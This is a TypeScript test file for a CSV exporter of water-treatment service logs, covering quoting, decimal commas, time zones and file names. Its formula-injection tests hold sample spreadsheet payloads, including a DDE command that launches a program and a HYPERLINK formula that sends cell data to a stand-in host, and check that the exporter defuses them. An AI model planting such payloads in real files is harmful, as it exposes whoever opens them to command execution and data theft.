import { makeEntry, makeRange, makeSystem } from '../../test/fixtures/serviceLog';
import { csvField, csvText, logCsv, logFileName } from './logCsv';

describe('a CSV field', () => {
  it.each([
    ['plain', ',', 'plain'],
    ['a, b', ',', '"a, b"'],
    ['a; b', ',', 'a; b'],
    ['a; b', ';', '"a; b"'],
    ['say "hi"', ',', '"say ""hi"""'],
    ['two\nlines', ',', '"two\nlines"'],
    ['cr\rhere', ';', '"cr\rhere"'],
    ['', ',', ''],
  ])('%p with %p between fields', (text, separator, written) => {
    expect(csvField(text, separator)).toBe(written);
  });

  it.each([
    ['=1+1', ',', "'=1+1"],
    ['=HYPERLINK("http://x.example/?"&A1,"click")', ',', '"\'=HYPERLINK(""http://x.example/?""&A1,""click"")"'],
    ["=cmd|' /C calc'!A0", ';', "'=cmd|' /C calc'!A0"],
    ['+1+2', ',', "'+1+2"],
    ['-2+3', ',', "'-2+3"],
    ['-', ',', "'-"],
    ['@SUM(A1:A9)', ',', "'@SUM(A1:A9)"],
    ['\t=1+1', ',', "'\t=1+1"],
    ['\r=1+1', ',', '"\'\r=1+1"'],
    // A figure's own minus sign, with either decimal mark.
    ['-0.5', ',', '-0.5'],
    ['-12', ';', '-12'],
    ['-1,5', ';', '-1,5'],
    ['-1,5', ',', '"-1,5"'],
    ['-1.5e3', ',', "'-1.5e3"],
    // Only a leading sign starts a formula.
    ['a=b', ',', 'a=b'],
    [' =1', ',', ' =1'],
  ])('%p as text, never as a formula, with %p between fields', (text, separator, written) => {
    expect(csvField(text, separator)).toBe(written);
  });

  it('ends every row with CRLF and starts the file with a byte-order mark', () => {
    expect(
      csvText(
        [
          ['a', 'b'],
          ['c', 'd'],
        ],
        ',',
      ),
    ).toBe('\uFEFFa,b\r\nc,d\r\n');
  });
});

describe('a system’s log as CSV', () => {
  const system = makeSystem({ name: 'North, "big" tower\nroof' });
  const ranges = [makeRange(system, 'Chloride', 'ppm', 0, 100)];
  const older = makeEntry(system, { takenAt: new Date(2026, 0, 5, 9, 30).getTime(), note: 'first' });
  // Name and unit differ from the older entry's in case and spacing, yet must land in the one
  // Chloride (ppm) column. The typed 80,5 beside the value 80.5 shows that the export writes the
  // value.
  const newer = makeEntry(system, {
    takenAt: new Date(2026, 1, 6, 14, 5).getTime(),
    readings: [
      { parameter: 'chloride ', figure: { text: '80,5', unit: 'PPM', value: 80.5 } },
      { parameter: 'ORP', figure: { text: '650', unit: 'mV', value: 650 } },
    ],
    bleedChecked: false,
    note: 'Line 1\nLine 2',
  });
  const rows = (csv: string, separator: string) => {
    // Checked before the cut below: slice(1, -2) drops the mark and the last CRLF, which would
    // otherwise leave an empty last row.
    expect(csv.startsWith('\uFEFF')).toBe(true);
    expect(csv.endsWith('\r\n')).toBe(true);
    // Split on CRLF only: a line break inside quotes is a lone LF.
    return csv
      .slice(1, -2)
      .split('\r\n')
      .map((line) => splitCsv(line, separator));
  };

  it('writes one row per entry, oldest first, with the ranged figures’ statements, point and comma', () => {
    const [header, first, second] = rows(logCsv(system, [newer, older], ranges, '.'), ',');
    expect(header).toEqual([
      'System', 'Date', 'Sample', 'Technician',
      'Conductivity (µS/cm)', 'Total Alkalinity (ppm as CaCO3)', 'Temperature (°F)', 'Calcium Hardness (ppm as CaCO3)',
      'pH', 'Saturation pH', 'LSI', 'RSI', 'PSI',
      'Chloride (ppm)', 'Chloride (ppm) range', 'ORP (mV)',
      'Chemicals added', 'Bleed checked', 'Note',
      'Chemical 1 product', 'Chemical 1 amount', 'Chemical 1 unit',
    ]); // prettier-ignore
    expect(first).toEqual([
      system.name, '2026-01-05 09:30', 'System water', 'A. Tech',
      '1000', '100', '77', '200', '8', '7.675', '0.325', '7.35', '7.88',
      '120', 'above range (high 100)', '',
      'Inhibitor 300 2.5 gal', 'yes', 'first',
      'Inhibitor 300', '2.5', 'gal',
    ]); // prettier-ignore
    expect(second.slice(13)).toEqual([
      '80.5',
      'within range (0 to 100)',
      '650',
      'Inhibitor 300 2.5 gal',
      'no',
      'Line 1\nLine 2',
      'Inhibitor 300',
      '2.5',
      'gal',
    ]);
  });

  it('writes ";" between fields and a decimal comma where the phone writes decimals with a comma', () => {
    const csv = logCsv(system, [newer], ranges, ',');
    const [header, row] = rows(csv, ';');
    expect(header.length).toBe(22);
    expect(row.slice(9, 13)).toEqual(['7,675', '0,325', '7,35', '7,88']);
    expect(row[13]).toBe('80,5');
    expect(row[16]).toBe('Inhibitor 300 2,5 gal');
    expect(csv).toContain('"North, ""big"" tower\nroof";2026-02-06 14:05;');
  });

  it('writes the bounds of an in/out statement and each chemical’s amount with the decimal comma too', () => {
    const dosed = makeEntry(system, {
      readings: [{ parameter: 'Chloride', figure: { text: '0,5', unit: 'ppm', value: 0.5 } }],
      chemicals: [
        { product: 'Inhibitor 300', amount: { text: '2.5', unit: 'gal', value: 2.5 } },
        { product: 'Biocide', amount: { text: '0.75', unit: 'lbs', value: 0.75 } },
      ],
    });
    const undosed = makeEntry(system, { takenAt: dosed.takenAt + 1, chemicals: [] });
    const decimals = [makeRange(system, 'Chloride', 'ppm', 0.25, 99.5)];
    for (const [units, amounts] of [
      ['us', ['Inhibitor 300', '2,5', 'gal', 'Biocide', '0,75', 'lbs']],
      ['metric', ['Inhibitor 300', '9,46353', 'L', 'Biocide', '0,340194', 'kg']],
    ] as const) {
      const [header, row, empty] = rows(logCsv(system, [undosed, dosed], decimals, ',', units), ';');
      const at = header.indexOf('Chemical 1 product');
      expect(header.slice(at)).toEqual([
        'Chemical 1 product', 'Chemical 1 amount', 'Chemical 1 unit',
        'Chemical 2 product', 'Chemical 2 amount', 'Chemical 2 unit',
      ]); // prettier-ignore
      expect(row.slice(at)).toEqual(amounts);
      expect(empty.slice(at)).toEqual(['', '', '', '', '', '']);
      expect(row[header.indexOf('Chloride (ppm) range')]).toBe('within range (0,25 to 99,5)');
      // No figure keeps a point: every one is written as the region writes it.
      expect(row.filter((cell) => /\d\.\d/.test(cell))).toEqual([]);
    }
  });

  it('writes no cell a spreadsheet would run, and keeps the minus of a negative figure', () => {
    const hostile = makeSystem({ name: '=HYPERLINK("http://x.example/?"&A1,"click")' });
    const entry = makeEntry(hostile, {
      technician: '@SUM(A1:A9)',
      note: "=cmd|' /C calc'!A0",
      readings: [{ parameter: '+ORP', figure: { text: '-20', unit: '-mV', value: -20 } }],
      chemicals: [{ product: '\t=1+1', amount: { text: '1', unit: '\r=2', value: 1 } }],
      index: { ...older.index!, results: { ...older.index!.results, lsi: -0.325 } },
    });
    for (const [decimal, separator] of [
      ['.', ','],
      [',', ';'],
    ] as const) {
      const [header, row] = rows(logCsv(hostile, [entry], [], decimal, 'us'), separator);
      const cells = [...header, ...row];
      expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell) && !/^-\d+([.,]\d+)?$/.test(cell))).toEqual([]);
      expect(row[0]).toBe(`'${hostile.name}`);
      expect(row[3]).toBe("'@SUM(A1:A9)");
      expect(row[header.indexOf('Note')]).toBe("'=cmd|' /C calc'!A0");
      expect(row[header.indexOf('LSI')]).toBe(decimal === '.' ? '-0.325' : '-0,325');
      expect(row[header.indexOf("'+ORP (-mV)")]).toBe('-20');
      expect(row.slice(-3)).toEqual(["'\t=1+1", '1', "'\r=2"]);
    }
  });

  it.each([
    ['us', ['Temperature (°F)', 'Temperature (°F) range'], ['77', 'within range (50 to 80)'], 'Inhibitor 300 2.5 gal'],
    [
      'metric',
      ['Temperature (°C)', 'Temperature (°C) range'],
      ['25', 'within range (10 to 26.6667)'],
      'Inhibitor 300 9.46353 L',
    ],
  ] as const)(
    'names the units under %s in the headers and gives the figures in them',
    (units, named, figures, dose) => {
      const typedInMetric = makeEntry(system, {
        index: {
          ...older.index!,
          inputs: { ...older.index!.inputs, temperatureF: { text: '25', unit: '°F', value: 77 } },
        },
      });
      const temperature = [makeRange(system, 'Temperature', '°F', 50, 80)];
      const [header, row] = rows(logCsv(system, [typedInMetric], temperature, '.', units), ',');
      expect(header.slice(6, 8)).toEqual(named);
      expect(row.slice(6, 8)).toEqual(figures);
      expect(header.slice(4, 6)).toEqual(['Conductivity (µS/cm)', 'Total Alkalinity (ppm as CaCO3)']);
      expect(row[header.indexOf('Chemicals added')]).toBe(dose);
    },
  );

  it('dates an entry by the clock where it was taken, whatever the zone of the phone that writes the file', () => {
    // 14:30 UTC, taken in New York in winter (UTC-05:00) and in Tokyo (UTC+09:00).
    const at = Date.UTC(2027, 0, 4, 14, 30);
    const dates = [-300, 540].map((takenAtOffset) => {
      const csv = logCsv(system, [makeEntry(system, { takenAt: at, takenAtOffset })], [], '.');
      return rows(csv, ',')[1][1];
    });
    expect(dates).toEqual(['2027-01-04 09:30', '2027-01-04 23:30']);
  });

  it('marks signed, amended and withdrawn entries in columns after all the others, only where the log has any', () => {
    const signedAt = new Date(2026, 1, 6, 15, 0).getTime();
    const signed = {
      ...newer,
      signatures: [
        { role: 'site' as const, name: 'Sam Rep', signedAt, width: 300, height: 120, strokes: [[1, 2, 3, 4]] },
      ],
      amendments: [
        { by: 'B. Lead', at: signedAt, reason: 'Misread', changes: ['ORP (mV): 600 → 650'], earlier: newer },
      ],
      withdrawn: { by: 'B. Lead', at: signedAt, reason: 'Wrong tower' },
    };
    const [plainHeader] = rows(logCsv(system, [older, newer], ranges, '.'), ',');
    const [header, first, second] = rows(logCsv(system, [older, signed], ranges, '.'), ',');
    expect(header).toEqual([
      ...plainHeader,
      'Signed by technician',
      "Signed by site's representative",
      'Amended',
      'Withdrawn',
    ]);
    expect(first.slice(-4)).toEqual(['', '', '', '']);
    expect(second.slice(-4)).toEqual([
      '',
      'Sam Rep, 2026-02-06 15:00',
      'Amended by B. Lead on 2026-02-06 15:00: Misread (ORP (mV): 600 → 650)',
      'Withdrawn by B. Lead on 2026-02-06 15:00: Wrong tower',
    ]);
  });

  it('keeps a system without entries to its header', () => {
    expect(rows(logCsv(system, [], [], '.'), ',')).toHaveLength(1);
  });
});

describe('an export’s file name', () => {
  // A blank name drops out together with its dash. Ninety three-byte characters stop at the limit
  // of 60, while the emoji stop earlier: the rest of the name takes 31 bytes, and (255 - 31) / 4
  // leaves room for 56.
  it.each([
    ['Tower 1', 'Service Log - Tower 1 - 2026-03-04.csv'],
    ['a/b\\c:d*e?f"g<h>i|j#k%l', 'Service Log - a-b-c-d-e-f-g-h-i-j-k-l - 2026-03-04.csv'],
    ['   ', 'Service Log - 2026-03-04.csv'],
    ['冷却塔'.repeat(30), `Service Log - ${'冷却塔'.repeat(20)} - 2026-03-04.csv`],
    // 56 of four bytes each, and the rest of the name: 255 bytes.
    ['🙂'.repeat(61), `Service Log - ${'🙂'.repeat(56)} - 2026-03-04.csv`],
  ])('for %p', (name, file) => {
    expect(logFileName('Service Log', name, new Date(2026, 2, 4, 12), 'csv')).toBe(file);
    expect(new TextEncoder().encode(file).length).toBeLessThanOrEqual(255);
  });
});

/** A reader of one CSV record, to read back what the writer wrote. */
function splitCsv(line: string, separator: string): string[] {
  const fields: string[] = [];
  let field = '';
  let quoted = false;
  for (let i = 0; i < line.length; i++) {
    const c = line[i];
    if (quoted) {
      // Inside quotes a doubled quote stands for one, and i++ steps over its twin so that it
      // doesn't close the field.
      if (c === '"' && line[i + 1] === '"') {
        field += '"';
        i++;
      } else if (c === '"') quoted = false;
      else field += c;
    } else if (c === '"') quoted = true;
    else if (c === separator) {
      fields.push(field);
      field = '';
    } else field += c;
  }
  fields.push(field);
  return fields;
}
